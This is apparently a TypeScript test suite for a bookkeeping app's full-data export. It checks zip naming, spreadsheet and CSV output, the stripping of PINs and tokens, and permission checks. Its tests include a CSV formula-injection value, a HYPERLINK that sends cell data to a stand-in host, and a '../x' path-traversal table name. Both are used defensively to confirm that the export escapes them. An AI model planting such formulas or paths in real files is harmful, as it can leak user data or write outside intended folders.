import { afterAll, describe, expect, it } from 'vitest';
import { writeMetaValue } from '../../core/keyValueStores';
import { useAppIdentity } from '../../core/startup/appIdentity';
import { fakeFileStore } from '../../platform/fileStore/fake/fakeFileStore';
import { addUser, openSetUpBook, roleIdOf, sessionOf } from '../../test-support/businessBooks';
import { atMoment } from '../../test-support/debtBooks';
import { addSale } from '../../test-support/salesBooks';
import { nodeDriverUnderTest } from '../../test-support/sqliteDrivers';
import { appErrorOf, appErrorOfAwaited } from '../../test-support/appErrors';
import { AppError } from '../../core/errors';
import { createDataExchangeApi } from '../dataExchangeApi';
import { writeSetting } from '../../test-support/storeBooks';
import { readZipEntries } from '../sheets/zipReader';
import { exportAllData, exportFolder } from './exportAllData';
import { csvText, exportCellValue } from './exportCells';
import { buildExportEntries, exportFileBaseName, isSecretLikeColumn } from './exportEntries';
import { buildSingleSheetWorkbook } from './singleSheetWorkbook';

useAppIdentity();
const under = nodeDriverUnderTest();
afterAll(() => under.cleanUp());

const MOMENT = '2026-10-21T09:30:00.000Z';

/** Every entry of a stored zip, read by our own zip reader, in archive order. */
function unzipBytes(bytes: Uint8Array): Map<string, Uint8Array> {
  const entries = readZipEntries(bytes);
  return new Map([...entries.values()].map((entry) => [entry.name, bytes.subarray(entry.dataStart, entry.dataStart + entry.compressedSize)]));
}

/** The entries as texts, byte-order marks kept. */
function unzip(bytes: Uint8Array): Map<string, string> {
  const decoder = new TextDecoder('utf-8', { ignoreBOM: true });
  return new Map([...unzipBytes(bytes)].map(([name, entry]) => [name, decoder.decode(entry)]));
}

function sheetXml(zip: Map<string, Uint8Array>, name: string): string {
  const workbook = zip.get(name);
  if (workbook === undefined) throw new Error(`no ${name}`);
  return unzip(workbook).get('xl/worksheets/sheet1.xml') ?? '';
}

function exportOf(book: ReturnType<typeof openSetUpBook>) {
  return buildExportEntries(book.db, new Date(2026, 9, 21, 9, 30), 'Warung Bu Sri');
}

describe('the pieces of the export', () => {
  it.each([
    ['  PT. Sumber Rejeki!!  ', 'brenik-data-pt-sumber-rejeki-20261021-0930.zip'],
    ['Toko Maju Jaya', 'brenik-data-toko-maju-jaya-20261021-0930.zip'],
    ['!!!', 'brenik-data-usaha-20261021-0930.zip'],
    [null, 'brenik-data-usaha-20261021-0930.zip'],
    ['a'.repeat(60), `brenik-data-${'a'.repeat(40)}-20261021-0930.zip`],
  ])('names the zip of %j as %s', (name, expected) => {
    expect(exportFileBaseName(name, new Date(2026, 9, 21, 9, 30))).toBe(expected);
  });

  it.each([
    ['pin_hash', true],
    ['ip_hash', true],
    ['PIN_HASH', true],
    ['pinHash', true],
    ['PinHash', true],
    ['apiToken', true],
    ['secret', true],
    ['key_enc', true],
    ['tokens', false],
    ['encoding', false],
    ['hashtag', false],
    ['name', false],
  ])('reads %s as secret-like: %s', (column, secret) => {
    expect(isSecretLikeColumn(column)).toBe(secret);
  });

  it('writes cells by kind and CSV fields quoted only when they must be', () => {
    expect([exportCellValue(1500, 'qty'), exportCellValue(2000, 'qty'), exportCellValue(1500)]).toEqual([1.5, 2, 1500]);
    expect([exportCellValue(1, 'bool'), exportCellValue(0, 'bool'), exportCellValue(null, 'bool')]).toEqual(['ya', 'tidak', '']);
    expect(exportCellValue(new Uint8Array([1, 2, 3]))).toBe('AQID');
    expect(csvText([['a,b', 'baris\nbaru', 'kata "kutip"', 'polos'], []])).toBe('"a,b","baris\nbaru","kata ""kutip""",polos\r\n\r\n');
    const formulas = ['=HYPERLINK("http://x.test/?x="&A1,"klik")', '+62812', '-5', '@SUM(A1)', '\tx', '\rx'];
    expect(csvText([[...formulas, -5000, 'a=b']])).toBe(
      `"'=HYPERLINK(""http://x.test/?x=""&A1,""klik"")",'+62812,'-5,'@SUM(A1),'\tx,"'\rx",-5000,a=b\r\n`,
    );
  });

  it('cuts a long sheet title to 31 characters and gives column 28 the letters AB', () => {
    const row = Array.from({ length: 28 }, (_, index) => index);
    const parts = unzip(buildSingleSheetWorkbook('Order layanan (laundry, bengkel, servis, cuci kendaraan)', [row, ['<&>"']]));
    expect(parts.get('xl/workbook.xml')).toContain('name="Order layanan (laundry, bengkel"');
    const sheet = parts.get('xl/worksheets/sheet1.xml') ?? '';
    expect(sheet).toContain('<c r="AB1" s="1"><v>27</v></c>');
    expect(sheet).toContain('<c r="A2" t="inlineStr"><is><t xml:space="preserve">&lt;&amp;&gt;&quot;</t></is></c>');
    expect([...parts.keys()]).toEqual(['[Content_Types].xml', '_rels/.rels', 'xl/workbook.xml', 'xl/_rels/workbook.xml.rels', 'xl/styles.xml', 'xl/worksheets/sheet1.xml']);
  });
});

describe('the zip of a real book', () => {
  it('holds the readme first, the eight workbooks even when empty, then a CSV per table in name order', () => {
    const book = openSetUpBook(under);
    const bundle = exportOf(book);
    const zip = unzip(bundle.zipBytes);
    const names = [...zip.keys()];
    const workbooks = ['pelanggan', 'produk', 'stok', 'penjualan', 'penjualan_item', 'pembayaran', 'pengeluaran', 'piutang'].map((name) => `${name}.xlsx`);
    expect(names.slice(0, 9)).toEqual(['BACA-SAYA.txt', ...workbooks]);
    const copies = names.slice(9);
    expect(copies).toEqual([...copies].sort());
    expect(copies.every((name) => name.startsWith('lengkap/') && name.endsWith('.csv'))).toBe(true);
    expect(copies).not.toContain('lengkap/settings.csv');
    expect(copies).not.toContain('lengkap/mobile_meta.csv');
    expect(copies).not.toContain('lengkap/sync_outbox.csv');
    expect(bundle.tableCount).toBe(copies.length);

    const readme = zip.get('BACA-SAYA.txt') ?? '';
    expect(readme.startsWith('EKSPOR SEMUA DATA — BRENIK BUKU UTANG\r\n\r\nUsaha        : Warung Bu Sri\r\nDibuat       : 21/10/2026 09.30\r\n')).toBe(true);
    expect(readme).toContain('- pelanggan.xlsx           Pelanggan (0 baris)\r\n');
    expect(readme).toContain('- piutang.xlsx             Piutang pelanggan (0 baris)\r\n');
    expect(readme).toContain(`FOLDER lengkap/ (${bundle.tableCount} tabel)`);
    expect(readme).toContain('PIN pengguna, kunci dan token perangkat, kata sandi/kunci integrasi,');
    expect(readme.endsWith('bukan file ini.\r\n')).toBe(true);
    expect(readme.match(/^- /gm)).toHaveLength(8);

    // A table with no rows still gets its header line, after the byte-order mark.
    expect(zip.get('lengkap/receivables.csv')).toBe('\ufeffid,number,customer_id,sale_id,at,due_date,amount,paid_amount,status,note,created_at,updated_at\r\n');
    expect(bundle.rowCount).toBeGreaterThan(0);
  });

  it('leaves every secret out: PIN hashes, link request IP hashes, settings and the phone store', () => {
    const book = openSetUpBook(under);
    const planted = ['DEVICE-CRED-7f3a', 'OWNER-SESSION-91bc', 'INSTALL-KEY-55de'];
    writeSetting(book.db, 'device_credential', JSON.stringify(planted[0]));
    writeMetaValue(book.db, 'owner_session', planted[1] ?? '');
    writeMetaValue(book.db, 'support_install_key', planted[2] ?? '');
    const pinHash = String(book.db.queryFirstRow('SELECT pin_hash FROM users LIMIT 1')?.['pin_hash']);
    book.db.executeSql('CREATE TABLE "a""b" (id TEXT, PinHash TEXT, tokens TEXT, encoding TEXT)');
    book.db.executeSql('INSERT INTO "a""b" VALUES (\'1\', \'PINHASH-SECRET\', \'t\', \'utf8\')');
    book.db.executeSql('CREATE TABLE "../x" (id TEXT, apiToken TEXT)');
    book.db.executeSql('INSERT INTO "../x" VALUES (\'2\', \'API-TOKEN-SECRET\')');
    book.db.executeSql('CREATE TABLE "a_b" (id TEXT)');
    book.db.executeSql('CREATE TABLE "only" (pin_hash TEXT)');

    const bundle = exportOf(book);
    const zip = unzip(bundle.zipBytes);
    const everything = [...zip.values()].join('\n');
    for (const secret of [...planted, pinHash, 'PINHASH-SECRET', 'API-TOKEN-SECRET']) expect(everything).not.toContain(secret);

    expect(zip.get('lengkap/users.csv')?.split('\r\n')[0]).not.toContain('pin_hash');
    expect(zip.get('lengkap/utang_link_requests.csv')?.split('\r\n')[0]).not.toContain('ip_hash');
    expect(zip.get('lengkap/a_b.csv')).toBe('\ufeffid,tokens,encoding\r\n1,t,utf8\r\n');
    expect(zip.get('lengkap/a_b-2.csv')).toBe('\ufeffid\r\n');
    expect(zip.get('lengkap/___x.csv')).toBe('\ufeffid\r\n2\r\n');
    // A table whose every column is secret-like has no file but counts as a table.
    expect([...zip.keys()].some((name) => name.includes('only'))).toBe(false);
    expect(bundle.tableCount).toBe([...zip.keys()].filter((name) => name.startsWith('lengkap/')).length + 1);
  });

  it('shows a quantity as a decimal in the workbook and as stored thousandths in the CSV copy, truth values in words', () => {
    const book = openSetUpBook(under);
    addSale(book.db, { at: '2026-10-20T03:00:00.000Z', subtotal: 15000, lines: [{ name: 'Beras', qtyMilli: 1500, net: 15000 }] });
    for (const [id, prive] of [['e1', 1], ['e2', 0], ['e3', null]] as const) {
      book.db.insertRow('expenses', { id, number: id, at: `2026-10-20T0${id.slice(1)}:00:00.000Z`, category: 'Lain', amount: 1000, prive });
    }
    const zip = unzipBytes(exportOf(book).zipBytes);
    expect(sheetXml(zip, 'penjualan_item.xlsx')).toContain('<v>1.5</v>');
    const copy = new TextDecoder().decode(zip.get('lengkap/sale_items.csv'));
    expect(copy).toContain(',1500,');
    const expenses = sheetXml(zip, 'pengeluaran.xlsx');
    const priveCells = [...expenses.matchAll(/<c r="I[2-4]" t="inlineStr"><is><t xml:space="preserve">([^<]*)<\/t>/g)].map((match) => match[1]);
    expect(priveCells).toEqual(['ya', 'tidak', '']);
  });
});

describe('exportAllData', () => {
  it('writes the zip as the only file of the export folder and records it', async () => {
    const book = openSetUpBook(under);
    const files = fakeFileStore();
    const first = await atMoment(MOMENT, () => exportAllData(book.owner, files));
    const second = await atMoment('2026-10-21T10:45:00.000Z', () => exportAllData(book.owner, files));
    expect(second.mimeType).toBe('application/zip');
    expect(second.subject).toBe('Data Brenik Buku Utang');
    expect(second.fileName).toMatch(/^brenik-data-warung-bu-sri-20261021-\d{4}\.zip$/);
    expect(first.fileName).not.toBe(second.fileName);
    expect(await files.list(exportFolder(files))).toEqual([second.fileName]);
    expect(await files.read(`${exportFolder(files)}/${second.fileName}`)).toEqual(second.bytes);

    const audits = book.db.queryRowMaps("SELECT user_id, entity, after_json FROM audit_logs WHERE action = 'EXPORT_ALL_DATA' ORDER BY at");
    expect(audits).toHaveLength(2);
    expect(audits[1]?.['user_id']).toBe(book.ownerId);
    expect(audits[1]?.['entity']).toBe('system');
    const after = JSON.parse(String(audits[1]?.['after_json'])) as Record<string, unknown>;
    expect(Object.keys(after)).toEqual(['file', 'tables', 'rows']);
    expect(after['file']).toBe(second.fileName);
  });

  it('refuses a cashier without backup.manage and writes nothing', async () => {
    const book = openSetUpBook(under);
    const cashier = sessionOf(book.db, addUser(book.db, { username: 'kasir', roleId: roleIdOf(book.db, 'CASHIER') }));
    const files = fakeFileStore();
    expect((await appErrorOfAwaited(exportAllData(cashier, files))).code).toBe('FORBIDDEN');
    expect(files.files.size).toBe(0);
    expect(book.db.queryFirstRow("SELECT count(*) AS n FROM audit_logs WHERE action = 'EXPORT_ALL_DATA'")?.['n']).toBe(0);
  });

  it('refuses an export with nobody signed in', () => {
    const api = createDataExchangeApi({
      session: () => {
        throw new AppError('UNAUTHENTICATED', 'Silakan login terlebih dahulu');
      },
      readSpreadsheet: () => Promise.reject(new Error('tidak dipakai')),
      files: () => fakeFileStore(),
    });
    expect(appErrorOf(() => api.exportAllData()).code).toBe('UNAUTHENTICATED');
  });

  it('writes no audit entry when the file cannot be written', async () => {
    const book = openSetUpBook(under);
    const files = fakeFileStore();
    const name = exportFileBaseName('Warung Bu Sri', new Date(MOMENT));
    files.failing.add(`${exportFolder(files)}/${name}`);
    await expect(atMoment(MOMENT, () => exportAllData(book.owner, files))).rejects.toThrow('I/O error');
    expect(book.db.queryFirstRow("SELECT count(*) AS n FROM audit_logs WHERE action = 'EXPORT_ALL_DATA'")?.['n']).toBe(0);
  });
});
